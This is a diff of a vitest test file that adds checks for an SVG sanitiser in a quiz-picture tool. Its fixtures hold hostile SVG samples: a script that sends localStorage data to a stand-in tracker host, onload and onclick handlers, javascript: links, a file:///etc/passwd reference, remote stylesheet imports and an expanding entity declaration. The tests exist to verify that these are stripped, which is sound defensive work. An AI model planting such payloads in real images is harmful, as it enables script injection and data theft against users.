@@ -1,11 +1,12 @@
-import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import sharp from 'sharp';
 import { afterAll, beforeAll, describe, expect, test } from 'vitest';
 import { Assets, levelImage, packedPictureName } from '../../src/res/assets';
 import { checkQuizFile } from '../../tools/check_quiz';
-import { findPicture, packedPicture, pictureFaults } from '../../tools/quiz_pictures';
+import { findPicture, packedPicture, pictureFaults, svgFaults } from '../../tools/quiz_pictures';
+import { safeSvg } from '../../tools/svg_safety';
 import { pictureFrames, quizFiles, readQuiz } from '../../tools/vite_quiz_plugin';
 
 let folder = '';
@@ -27,7 +28,7 @@ beforeAll(async () => {
   const jpeg = await photo(400, 400).jpeg().toBuffer();
   writeFileSync(join(folder, 'img/broken.jpg'), jpeg.subarray(0, jpeg.length / 3));
   writeFileSync(join(folder, 'img/notes.txt'), 'not a picture');
-  writeFileSync(join(folder, 'img/sun.svg'), '<svg xmlns="http://www.w3.org/2000/svg"/>');
+  writeFileSync(join(folder, 'img/sun.svg'), '<svg xmlns="http://www.w3.org/2000/svg"><circle r="5"/></svg>');
   writeFileSync(
     join(folder, 'img/tall.svg'),
     '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 20"><rect width="10" height="20" fill="#36c"/></svg>',
@@ -95,7 +96,9 @@ describe('a picture of the data file', () => {
       'sun.svg': [],
       'scribble.svg': ['error'],
     });
-    expect(faults.get('scribble.svg')?.[0]?.message).toMatch(/cannot be read as an SVG drawing/);
+    expect(faults.get('scribble.svg')?.[0]?.message).toMatch(
+      /cannot be shown as an SVG picture: it is not SVG that can be read/,
+    );
     expect(faults.get('small.png')?.[0]?.fix).toMatch(/at least 744×744 px/);
     expect(faults.get('wide.webp')?.[0]?.message).toMatch(/800×500 px, not square/);
   });
@@ -170,4 +173,78 @@ test('the checker and the build refuse the same pictures, in the same words', as
     (error: Error) => error.message,
   );
   for (const finding of errors) expect(refusal).toContain(finding.message.replace(/^"[^"]+": /, ''));
+});
+
+const SVG = 'xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"';
+
+describe('an SVG picture', () => {
+  test.each<[string, string | Buffer, RegExp]>([
+    ['blank text', '  \n', /it holds no drawing/],
+    [
+      'a PNG named .svg',
+      readFileSync(join(import.meta.dirname, '../fixtures/quizzes/good/img/cat.png')),
+      /it is not text, as an SVG file is/,
+    ],
+    [
+      'entities that expand',
+      `<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;&a;&a;&a;">]><svg ${SVG}><text>&b;</text></svg>`,
+      /it declares entities/,
+    ],
+    ['a page of HTML', '<html><body><p>cat</p></body></html>', /its outermost element is <html>, not <svg>/],
+    ['broken markup', `<svg ${SVG}><circle r="5"></svg>`, /it is not SVG that can be read/],
+    ['no SVG namespace', '<svg><circle r="5"/></svg>', /lacks xmlns="http:\/\/www\.w3\.org\/2000\/svg"/],
+    ['nothing drawn', `<svg ${SVG}/>`, /it draws nothing/],
+    ['nothing but a script', `<svg ${SVG}><script>alert(1)</script></svg>`, /it draws nothing/],
+  ])('refuses %s, in words', (_, content, message) => {
+    const [fault, ...rest] = svgFaults('x.svg', Buffer.from(content));
+    expect(rest).toEqual([]);
+    expect(fault).toMatchObject({ severity: 'error', message: expect.stringMatching(message) });
+  });
+
+  test('is packed without scripts, event attributes, foreign objects and outer references, and the checker names each', async () => {
+    const drawing = `<?xml version="1.0"?><?xml-stylesheet href="https://tracker.test/a.css"?>
+      <svg ${SVG} viewBox="0 0 10 10" onload="steal()">
+        <style>@import url(https://tracker.test/b.css); circle { fill: red }</style>
+        <script>fetch('https://tracker.test/?' + localStorage.length)</script>
+        <defs><linearGradient id="g"><stop offset="0" stop-color="#fc3"/></linearGradient></defs>
+        <circle id="c" r="5" fill="url(#g)" onclick="steal()"/>
+        <use href="#c"/><use xlink:href="https://tracker.test/sprite.svg#x"/>
+        <image href="data:image/png;base64,iVBORw0KGgo=" width="1" height="1"/>
+        <image href="file:///etc/passwd"/>
+        <a href="javascript:steal()"><rect width="2" height="2" style="fill: url(https://tracker.test/p)"/></a>
+        <animate attributeName="href" to="javascript:steal()"/>
+        <foreignObject><div xmlns="http://www.w3.org/1999/xhtml">hi</div></foreignObject>
+      </svg>`;
+    const [warning, ...rest] = svgFaults('x.svg', Buffer.from(drawing));
+    expect(rest).toEqual([]);
+    expect(warning?.severity).toBe('warning');
+    for (const named of [
+      '<?xml-stylesheet?>',
+      '<style> that loads from outside the file',
+      '<script>',
+      'the onload attribute',
+      'the onclick attribute',
+      'the link to https://tracker.test/sprite.svg#x',
+      'the link to file:///etc/passwd',
+      'the link to javascript:steal()',
+      'the style attribute that loads from outside the file',
+      '<animate> of a link',
+      '<foreignObject>',
+    ]) {
+      expect(warning?.message).toContain(named);
+    }
+    const safe = safeSvg(Buffer.from(drawing));
+    const kept = 'svg' in safe ? safe.svg : '';
+    expect(kept).not.toMatch(
+      /script|onload|onclick|foreignObject|tracker|passwd|javascript|animate|@import/i,
+    );
+    expect(kept).toContain('fill="url(#g)"');
+    expect(kept).toContain('href="#c"');
+    expect(kept).toContain('href="data:image/png;base64,iVBORw0KGgo="');
+    expect(kept).toMatch(/^(<\?xml version="1.0"\?>)?<svg /);
+    // What is drawn for the phone is that copy.
+    writeFileSync(join(folder, 'img/hostile.svg'), drawing);
+    const packed = await packedPicture({ kind: 'file', folder, name: 'hostile.svg' }, 'one');
+    expect((await sharp(packed).metadata()).format).toBe('webp');
+  });
 });
